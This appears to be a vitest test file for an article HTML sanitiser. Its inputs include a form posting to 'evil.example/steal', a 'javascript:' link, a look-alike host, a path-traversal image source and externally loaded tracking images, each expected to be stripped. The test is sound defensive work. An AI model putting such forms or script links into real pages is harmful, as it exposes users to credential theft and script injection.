import { describe, expect, it } from 'vitest';
import { sanitiseArticle } from './article-html.ts';

const SITE = 'https://nuvvo.test/';
const clean = (html: string) => sanitiseArticle(html, SITE);

describe('the article sanitiser', () => {
  it.each([
    [
      'safe styles stay, placement and outside pictures go',
      '<p style="color: red; position: fixed; z-index: 9; background-image: url(https://x.example/t.png); font-weight: bold">字</p>',
      '<p style="color: red; font-weight: bold">字</p>',
    ],
    ['a style value reaching outside goes', '<span style="background-color: var(--x)">字</span>', '<span>字</span>'],
    [
      'a form posting elsewhere goes with its controls, its text stays',
      '<form action="https://evil.example/steal" method="post"><p>密码</p><input name="p"><button formaction="https://evil.example">提交</button></form>',
      '<p>密码</p>提交',
    ],
    [
      'a picture of this service stays, relative or absolute',
      '<img src="uploads/a.png" alt="图"><img src="https://nuvvo.test/uploads/b.jpg">',
      '<img src="uploads/a.png" alt="图"><img src="https://nuvvo.test/uploads/b.jpg">',
    ],
    [
      'a picture of another host, a look-alike path or a data address goes',
      '<p><img src="https://cdn.example/uploads/a.png"><img src="//nuvvo.test.evil.example/uploads/a.png"><img src="uploads/../secret.png"><img src="data:image/png;base64,AAAA"><img>文</p>',
      '<p>文</p>',
    ],
    [
      'other ways to load a picture go',
      '<table background="https://t.example/p.gif"><tbody><tr><td>格</td></tr></tbody></table><video poster="https://t.example/v.png"></video><img src="uploads/a.png" srcset="https://t.example/a.png 2x">',
      '<table><tbody><tr><td>格</td></tr></tbody></table><img src="uploads/a.png">',
    ],
    ['a picture keeps no style', '<img src="uploads/a.png" style="width: 2000px">', '<img src="uploads/a.png">'],
    [
      'links to other sites stay, script links go',
      '<a href="https://example.com/">外链</a><a href="javascript:alert(1)">坏</a>',
      '<a href="https://example.com/">外链</a><a>坏</a>',
    ],
  ])('%s', async (_case, html, kept) => {
    expect(await clean(html)).toBe(kept);
  });
});
